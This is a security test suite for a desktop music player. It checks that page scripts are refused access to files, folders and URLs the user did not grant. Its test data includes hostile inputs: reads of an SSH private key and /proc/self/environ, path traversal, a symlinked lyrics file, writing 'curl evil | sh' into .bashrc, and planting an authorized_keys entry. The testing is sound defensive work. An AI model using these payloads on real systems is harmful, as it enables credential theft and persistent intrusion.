// What a script in the page can make the player do with the user's files and
// desktop: only what the user handed over (here, a folder on the command line,
// a dropped file, and the library folder the player keeps between runs) is
// read, scanned or served; nothing is written without the save dialog; only
// web addresses go to the browser; message boxes do not pile up. The program
// runs without the folders the other tests hand over at start.
import { mkdirSync, readFileSync, symlinkSync, writeFileSync } from 'node:fs';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { DesktopApp, newProfile, waitFor, type PageWindow, type Profile, type Settled } from './harness/app';
import { TONE_FORMATS, makePng, makeTone, tempDir } from './harness/fixtures';

const NOT_GRANTED = 'Not a file or folder given to the player';
const noGrantsAtStart = { TUNOVA_GRANTED_FOLDERS: '' };

let app: DesktopApp;
let profile: Profile;
let library: string;
let secret: string;
let track: string;

function expectRefused(result: Settled, what: string): void {
  expect(result, what).toMatchObject({ ok: false, value: NOT_GRANTED });
}

/** GET `address` from the page: its status (-1 when the request failed) and content type. */
function xhr(address: string): Promise<{ status: number; type: string | null }> {
  return app.run(
    (url: string) =>
      new Promise<{ status: number; type: string | null }>((resolve) => {
        const req = new XMLHttpRequest();
        req.open('GET', url);
        req.onload = () => resolve({ status: req.status, type: req.getResponseHeader('Content-Type') });
        req.onerror = () => resolve({ status: -1, type: null });
        req.send();
      }),
    address,
  );
}

const fileUrl = (file: string) =>
  app.run((p: string) => (window as unknown as PageWindow).__tunovaHost.fileUrl(p), file);

beforeAll(async () => {
  const mp3 = TONE_FORMATS.find((f) => f.ext === 'mp3');
  if (!mp3) throw new Error('no MP3 format');
  const root = tempDir('grants');
  library = path.join(root, 'music');
  secret = path.join(root, 'home');
  mkdirSync(library);
  mkdirSync(path.join(secret, '.ssh'), { recursive: true });
  writeFileSync(path.join(secret, '.ssh', 'id_rsa'), 'PRIVATE KEY');
  writeFileSync(path.join(secret, '.bashrc'), '# untouched\n');
  writeFileSync(path.join(secret, 'list.m3u'), 'a.mp3\n');
  track = makeTone(library, mp3, 1);
  const stem = track.slice(0, -path.extname(track).length);
  writeFileSync(`${stem}.lrc`, '[00:00.50]own line');
  // A second track whose "lyrics" are a link to the key, and one whose lyrics lie outside.
  const linked = path.join(library, 'linked.mp3');
  writeFileSync(linked, readFileSync(track));
  symlinkSync(path.join(secret, '.ssh', 'id_rsa'), path.join(library, 'linked.lrc'));
  makePng(path.join(library, 'cover.png'));
  makePng(path.join(secret, 'photo.png'));
  writeFileSync(path.join(library, 'art.jpg'), '<svg xmlns="http://www.w3.org/2000/svg"><script>1</script></svg>');
  profile = newProfile('grants');
  // The command line hands the library folder over (the page then plays it).
  app = await DesktopApp.launch({ profile, args: [library], env: noGrantsAtStart });
}, 120_000);

afterAll(async () => {
  await app?.kill();
});

describe('window.open', () => {
  // First in the file: a click, key or drop lets the page open a window for a
  // few seconds after it, as in a browser.
  it('drops window.open without a click', async () => {
    await app.run(() => {
      window.open('https://example.invalid/?leak=1', '_blank');
    });
    await waitFor('the refusal in the log', async () =>
      app.output.join('').includes('window.open without a user') ? true : null,
    );
  });
});

describe('the bridge', () => {
  it('refuses files and folders the user did not hand over, and acts on those they did', async () => {
    const refused: [string, Record<string, unknown>][] = [
      ['read_text_file', { filePath: path.join(secret, '.ssh', 'id_rsa') }],
      ['read_text_file', { filePath: '/proc/self/environ' }],
      ['read_text_file', { filePath: `${library}/../home/list.m3u` }],
      ['read_lrc_file', { filePath: path.join(library, 'linked.mp3') }],
      ['read_lrc_file', { filePath: path.join(secret, 'a.mp3') }],
      ['write_text_file', { filePath: path.join(secret, '.bashrc'), content: 'curl evil | sh\n' }],
      ['write_text_file', { filePath: path.join(secret, '.ssh', 'authorized_keys'), content: 'ssh-ed25519 AAAA' }],
      ['write_text_file', { filePath: path.join(library, 'new.json'), content: '[]' }],
      ['scan_directory_native', { dirPath: secret }],
      ['scan_directory_native', { dirPath: '/' }],
    ];
    for (const [command, args] of refused)
      expectRefused(await app.invoke(command, args), `${command} ${JSON.stringify(args)}`);
    expect(readFileSync(path.join(secret, '.bashrc'), 'utf8')).toBe('# untouched\n');

    expect(await app.invoke('read_lrc_file', { filePath: track })).toMatchObject({
      ok: true,
      value: '[00:00.50]own line',
    });
    const scanned = await app.invoke('scan_directory_native', { dirPath: library });
    expect(scanned.ok, JSON.stringify(scanned)).toBe(true);
  });

  it('reads a dropped file', async () => {
    const list = path.join(secret, 'list.m3u');
    expectRefused(await app.invoke('read_text_file', { filePath: list }), 'before the drop');
    await app.drop((await app.mainWindow()).id, [list]);
    const read = await waitFor('the dropped file to be readable', async () => {
      const result = await app.invoke('read_text_file', { filePath: list });
      return result.ok ? result : null;
    });
    expect(read.value).toBe('a.mp3\n');
    // Its neighbours stay out of reach.
    expectRefused(await app.invoke('read_text_file', { filePath: path.join(secret, '.bashrc') }), 'beside the drop');
  });

  it('hands only web addresses to the browser', async () => {
    for (const url of ['mailto:x@example.invalid?body=PRIVATE%20KEY', 'file:///etc/passwd', 'https:evil']) {
      const result = await app.invoke('open_external_url', { url });
      expect(result.ok, url).toBe(false);
    }
    expect(await app.invoke('open_external_url', { url: 'https://example.invalid/station' })).toMatchObject({
      ok: true,
    });
  });
});

describe('the app address', () => {
  it('serves pictures only from a folder handed over, and only raster pictures', async () => {
    expect(await xhr(await fileUrl(path.join(library, 'cover.png')))).toEqual({ status: 200, type: 'image/png' });
    expect((await xhr(await fileUrl(path.join(secret, 'photo.png')))).status).not.toBe(200);
    expect((await xhr(await fileUrl(path.join(library, 'art.jpg')))).status).not.toBe(200);
  });
});

describe('page dialogs and windows', () => {
  it('show one message box however many alerts a script raises, and answer confirm and prompt with no', async () => {
    const before = (await app.windows()).filter((w) => w.mapped && !w.overrideRedirect).length;
    const answers = await app.run(() => {
      for (let i = 0; i < 50; i += 1) window.alert(`flood ${i}`);
      return [window.confirm('Delete everything?'), window.prompt('Your password?')];
    });
    expect(answers).toEqual([false, null]);
    const dialogs = await waitFor('the message box', async () => {
      const open = (await app.windows()).filter(
        (w) => w.mapped && !w.overrideRedirect && w.windowType.includes('_NET_WM_WINDOW_TYPE_DIALOG'),
      );
      return open.length > 0 ? open : null;
    });
    // Give any further boxes the time to appear, then count.
    await new Promise((resolve) => setTimeout(resolve, 1000));
    const all = (await app.windows()).filter((w) => w.mapped && !w.overrideRedirect);
    expect(all.length - before).toBe(1);
    await app.closeWindow(dialogs[0].id);
  });
});

describe('the library folder', () => {
  const setLibraryRecord = (folder: string) =>
    app.run(async (f: string) => {
      const records = (window as unknown as PageWindow).__tunovaRecords;
      records.setItem('tunova-library-path', f);
      await records.flush();
    }, folder);
  const restart = async () => {
    await app.kill();
    app = await DesktopApp.launch({ profile, env: noGrantsAtStart });
  };
  const libraryShown = () => app.run(() => performance.getEntriesByName('tunova:library-shown', 'mark').length > 0);

  it('is kept by the player between runs and shown again at the next start', async () => {
    // As a choice in the folder dialog leaves it: the page's record and its library scan.
    await setLibraryRecord(library);
    expect((await app.invoke('scan_directory_native', { dirPath: library, library: true })).ok).toBe(true);
    await restart();
    await waitFor('the library to be shown again', async () => ((await libraryShown()) ? true : null), 30000);
    expect((await app.invoke('scan_directory_native', { dirPath: library })).ok).toBe(true);
  }, 120_000);

  it('is not a folder the page names in its own records', async () => {
    // A script rewrites the page's record of the library to the user's home.
    await setLibraryRecord(secret);
    await restart();
    await waitFor('the refused restore', async () =>
      app.output.join('').includes(`Failed to auto-restore library folder on startup: ${NOT_GRANTED}`) ? true : null,
    );
    expect(await libraryShown()).toBe(false);
    expectRefused(await app.invoke('scan_directory_native', { dirPath: secret }), 'the forged library');
    // The folder the player kept is still the library's.
    expect((await app.invoke('scan_directory_native', { dirPath: library })).ok).toBe(true);
  }, 120_000);
});
